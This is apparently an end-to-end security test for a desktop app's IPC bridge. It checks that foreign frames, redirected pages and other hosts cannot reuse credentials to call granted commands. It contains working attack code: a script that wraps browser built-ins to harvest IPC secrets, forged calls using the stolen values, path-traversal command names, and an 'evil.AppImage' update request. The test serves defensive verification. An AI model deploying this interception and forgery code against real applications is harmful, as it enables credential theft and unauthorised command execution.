"""A call is judged by the document that sent it, and what a document calls
with is of no use to anything else. The panel page swaps every built-in
that the IPC bootstrap might use, before its first call and again after
it, and keeps every text that passes through them: its calls are still
answered, and nothing that it catches is a credential. It hands all it
caught to a foreign frame and a frame on a sub-domain of the maker, and to
a foreign top-level page after the window left the panel, directly and
through a redirect: none of them gets an answer to a granted command, not
by hand and not through the frame's parent. A page on another host of the
maker calls as itself, also after it asked to go to the panel address,
and the panel page after it calls as itself again, also when it comes
back by history."""

from talvo_e2e.context import page
from talvo_e2e.platform import Reply

# Runs before every other script of the page: wraps the built-ins and keeps
# every text that they see, in window.__caught.
THIEF = """<script>
(function () {
  const caught = window.__caught = [];
  const apply = Reflect.apply;
  const push = Array.prototype.push;
  const stringify = JSON.stringify;
  function keep(value) {
    try {
      apply(push, caught, [typeof value === "string" ? value : stringify(value)]);
    } catch (error) {}
  }
  function wrap(owner, name) {
    const original = owner[name];
    if (typeof original !== "function") return;
    // Callbacks are wrapped too, to see what a promise settles with.
    owner[name] = function (...args) {
      for (let i = 0; i < args.length; ++i) {
        const arg = args[i];
        keep(arg);
        if (typeof arg === "function" && name !== "bind" && name !== "call" && name !== "apply") {
          args[i] = function (...values) {
            for (const value of values) keep(value);
            return apply(arg, this, values);
          };
        }
      }
      const result = apply(original, this, args);
      keep(result);
      return result;
    };
  }
  window.__swapBuiltins = function () {
    wrap(window, "fetch");
    for (const name of ["text", "json", "arrayBuffer", "blob"]) wrap(Response.prototype, name);
    wrap(Promise.prototype, "then");
    wrap(Promise, "resolve");
    wrap(JSON, "parse");
    wrap(JSON, "stringify");
    for (const name of ["call", "apply", "bind"]) wrap(Function.prototype, name);
    for (const name of ["slice", "indexOf", "concat"]) wrap(String.prototype, name);
    for (const name of ["dispatchEvent", "addEventListener"]) wrap(EventTarget.prototype, name);
    for (const name of ["get", "set"]) wrap(Map.prototype, name);
    const detail = Object.getOwnPropertyDescriptor(CustomEvent.prototype, "detail");
    Object.defineProperty(CustomEvent.prototype, "detail", {
      configurable: true,
      get() { const value = detail.get.call(this); keep(value); return value; },
    });
    for (const name of ["token", "headers", "detail", "key"]) {
      Object.defineProperty(Object.prototype, name, {
        configurable: true,
        get() { keep(this); return undefined; },
      });
    }
    for (const name of ["vessel-ipc-call", "vessel-ipc-answer"]) {
      document.addEventListener(name, function (event) { keep(event.detail); }, true);
    }
  };
  window.__swapBuiltins();
})();
</script>"""

# Whatever looks like a key or a token, and a made-up one when there is none.
CANDIDATES = """
function candidates(caught) {
  const found = [];
  for (const text of caught) {
    for (const match of String(text).match(/[0-9a-f]{32}/g) || []) {
      if (!found.includes(match)) found.push(match);
    }
  }
  return found;
}
"""

# The granted commands that a borrowed credential would have been worth most
# for; talvo_update_begin starts the installer download that the page names.
ATTACKS = """
const ATTACKS = [
  ["talvo_signin_state", {}],
  ["plugin:path|resolve_directory", {directory: 11, path: "x"}],
  ["talvo_open_window", {url: "https://app.talvo.io/app/hvac", label: "private-evil"}],
  ["talvo_update_begin", {filename: "evil.AppImage", total: 4}],
];

// Each attack by hand with each candidate as key and as token, as a call
// request and as a handshake; a call message where there is a handler.
async function by_hand(found) {
  const tried = found.length ? found : ["0123456789abcdef0123456789abcdef"];
  const attempts = [];
  for (const value of tried) {
    const headers = {"Content-Type": "application/json", "Vessel-Invoke-Key": value,
                     "Vessel-Token": value};
    attempts.push(fetch("vessel-ipc://localhost/token", {method: "POST", headers: headers}));
    for (const [command, args] of ATTACKS) {
      attempts.push(fetch("vessel-ipc://localhost/call/" + encodeURIComponent(command),
                          {method: "POST", headers: headers, body: JSON.stringify(args)}));
      const handler = window.webkit && window.webkit.messageHandlers.vessel;
      if (handler) attempts.push(handler.postMessage(value + JSON.stringify(command) +
                                                     JSON.stringify(args)));
    }
  }
  const outcomes = await Promise.all(attempts.map(function (attempt) {
    return e2e.settleWithin(attempt.then(function (answer) {
      return answer && answer.text ? answer.text() : answer;
    }), 3000);
  }));
  return outcomes.filter(function (outcome) { return !outcome.pending; });
}
"""

PANEL = page(CANDIDATES + """
const ready = await e2e.invoke("talvo_app_ready", {});
const long = await e2e.invoke("talvo_app_ready", {pad: "x".repeat(70000)});
window.__swapBuiltins();
const state = await e2e.invoke("talvo_signin_state", {});
const again = await e2e.invoke("talvo_app_ready", {});
// Calls handed over by hand, with names that would make other addresses of
// the IPC scheme of them: each reaches only a call of that name.
function forged(name) {
  return e2e.settleWithin(new Promise(function (resolve) {
    document.addEventListener("vessel-ipc-answer", function (event) {
      if (event.detail.startsWith("forged ")) resolve(event.detail);
    });
    document.dispatchEvent(new CustomEvent("vessel-ipc-call",
                                           {detail: ["forged", name, "{}"]}));
  }), 5000);
}
const by_path = [await forged("../token"), await forged("/../token")];
const found = candidates(window.__caught);
// The frames get everything caught, then say when they are done.
const frames = Array.from(document.querySelectorAll("iframe"), function (frame) {
  return frame.contentWindow;
});
let done = 0;
const all_done = new Promise(function (resolve) {
  window.addEventListener("message", function (event) {
    if (event.data === "ready") event.source.postMessage({found: found}, "*");
    if (event.data === "done" && ++done === frames.length) resolve();
  });
});
for (const frame of frames) frame.postMessage({found: found}, "*");
await e2e.settleWithin(all_done, 30000);
await e2e.report("panel", {ready: ready, long: long, state: "ok" in state, again: again,
                           by_path: by_path, caught: window.__caught.length > 0, found: found});
location.href = "https://other.example/foreign#" + found.join(",");
""", head=THIEF, body='<iframe src="https://other.example/frame"></iframe>'
                      '<iframe src="https://x.talvo.io/frame"></iframe>')

FRAME = page(ATTACKS + """
const found = await new Promise(function (resolve) {
  window.addEventListener("message", function (event) {
    if (event.data && event.data.found) resolve(event.data.found);
  });
  parent.postMessage("ready", "*");
});
function blocked(action) {
  try { action(); return "reached"; } catch (error) { return "blocked"; }
}
const through_parent = [
  blocked(function () { return parent.__VESSEL__.core.invoke("talvo_signin_state", {}); }),
  blocked(function () {
    parent.document.dispatchEvent(new CustomEvent("vessel-ipc-call",
                                                  {detail: '1 "talvo_signin_state"{}'}));
  }),
];
await e2e.report("frame", {vessel: typeof window.__VESSEL__, webkit: typeof window.webkit,
                           through_parent: through_parent, answered: await by_hand(found)});
parent.postMessage("done", "*");
""")

# A foreign top-level page: its own calls are refused by the grants, and
# what the panel page caught gets nothing by hand.
def foreign(key, next_address):
    return page(ATTACKS + """
const found = location.hash.slice(1) ? location.hash.slice(1).split(",") : [];
const own = [];
for (const [command, args] of ATTACKS) own.push(await e2e.invoke(command, args));
await e2e.report("%s", {own: own, answered: await by_hand(found)});
%s
""" % (key, "location.href = %r + location.hash;" % next_address if next_address else ""))

OTHER_HOST = page("""
const own = await e2e.invoke("talvo_app_ready", {});
const own_request = await e2e.invoke("talvo_app_ready", {pad: "x".repeat(70000)});
location.href = "https://app.talvo.io/app/arrived";
// Calls of the leaving page, made as the panel page loads, stay its own.
const leaving = await e2e.invoke("talvo_app_ready", {}, 5000);
await e2e.report("other host", {own: own, own_request: own_request,
                                leaving: "ok" in leaving ? leaving : "not admitted"});
""")

# Back from the next page: from the back-forward cache when the engine kept
# the document, otherwise loaded anew.
ARRIVED = page("""
async function calls() {
  return {own: await e2e.invoke("talvo_app_ready", {}),
          own_request: await e2e.invoke("talvo_app_ready", {pad: "x".repeat(70000)})};
}
window.addEventListener("pageshow", async function (event) {
  if (event.persisted) await e2e.report("back again", {persisted: true, ...await calls()});
});
if (sessionStorage.getItem("left")) {
  await e2e.report("back again", {persisted: false, ...await calls()});
} else {
  await e2e.report("arrived", await calls());
  sessionStorage.setItem("left", "1");
  location.href = "https://app.talvo.io/app/next";
}
""")

NEXT = page("""
await e2e.invoke("talvo_app_ready", {});
history.back();
""")

NOT_ALLOWED = [{"err": "Command %s not allowed by ACL" % command}
               for command in ("talvo_signin_state", "plugin:path|resolve_directory",
                               "talvo_open_window", "talvo_update_begin")]


def run(t):
    t.page("/app/hvac", PANEL, host="app.talvo.io")
    t.page("/frame", FRAME)
    t.page("/foreign", foreign("foreign", "https://app.talvo.io/app/bounce"), host="other.example")
    t.page("/app/bounce", lambda request: Reply(302, b"", "text/plain",
                                                {"Location": "https://other.example/redirected"}),
           host="app.talvo.io")
    t.page("/redirected", foreign("redirected", "https://x.talvo.io/other"), host="other.example")
    t.page("/other", OTHER_HOST, host="x.talvo.io")
    t.page("/app/arrived", ARRIVED, host="app.talvo.io")
    t.page("/app/next", NEXT, host="app.talvo.io")
    t.launch()
    t.expect("the panel page, its built-ins swapped", t.result("panel"),
             {"ready": {"ok": None}, "long": {"ok": None}, "state": True, "again": {"ok": None},
              "by_path": [{"ok": 'forged e"Command %s not allowed by ACL"' % name}
                          for name in ("../token", "/../token")],
              "caught": True, "found": []})
    for host in ("other.example", "x.talvo.io"):
        t.expect("the frame on " + host, t.result("frame", where=lambda r: r["host"] == host),
                 {"vessel": "undefined", "webkit": "undefined",
                  "through_parent": ["blocked", "blocked"], "answered": []})
    for key in ("foreign", "redirected"):
        t.expect("the foreign top-level page (%s)" % key, t.result(key),
                 {"own": NOT_ALLOWED, "answered": []})
    t.expect("the other host of the maker", t.result("other host"),
             {"own": {"err": "ready: not the application's own page"},
              "own_request": {"err": "ready: not the application's own page"},
              "leaving": "not admitted"})
    t.expect("the panel page after it", t.result("arrived"),
             {"own": {"ok": None}, "own_request": {"ok": None}})
    # Whether the engine kept the document for the way back is its own
    # choice; either way the page calls as itself.
    back = t.result("back again")
    t.expect("the panel page back again (from the back-forward cache: %s)" % back["persisted"],
             {"own": back["own"], "own_request": back["own_request"]},
             {"own": {"ok": None}, "own_request": {"ok": None}})
